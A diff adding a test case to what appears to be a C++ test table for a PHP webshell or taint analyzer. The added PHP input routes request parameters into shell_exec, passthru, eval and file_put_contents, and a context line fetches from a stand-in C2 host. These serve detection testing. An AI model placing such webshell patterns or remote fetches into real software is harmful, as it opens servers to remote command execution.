@@ -294,6 +294,19 @@ const std::vector<Case>& Cases() {
        {"NULL", "bool(true)", "int(0)", "file_get_contents(\"http://c2.example.invalid/t\");", "fast"},
        {"shell_exec($_REQ\""},
        {"slow"}},
+      {"a call through the script's own table under a request key runs the entry that reaches a sink",
+       "function do_list($d) { return scandir($d); } function do_run($c) { return passthru($c); }"
+       " $act = ['ls' => fn() => scandir('.'), 'save' => fn() => file_put_contents('x.txt', $_POST['b']),"
+       " 'cmd' => fn() => shell_exec($_REQUEST['c'] . ' 2>&1'), 'php' => function () { eval($_POST['code']); }];"
+       " $act[$_REQUEST['a']]();"
+       " $w = ['save' => fn() => file_put_contents('y.txt', $_POST['b'])]; $w[$_GET['w']]();"
+       " $byName = ['list' => 'do_list', 'run' => 'do_run']; $byName[$_GET['op']]($_GET['arg']);"
+       " $plain = ['a' => fn() => 1]; echo \"end\\n\"; $plain[$_GET['p']]();",
+       {"shell_exec($_REQ\"$_REQUEST[\\\"c\\\"] 2>&1\");",
+        "file_put_contents(\"y.txt\", $_REQ\"$_POST[\\\"b\\\"]\");",
+        "passthru($_REQ\"$_GET[\\\"arg\\\"]\");", "end"},
+       {},
+       {"eval(", "file_put_contents(\"x.txt\""}},
       {"strrev keeps placeholders and reverses other text",
        "echo strrev($_POST['k']), \"\\n\", strrev('abc'), \"\\n\";",
        {"$_POST[\"k\"]", "cba"},
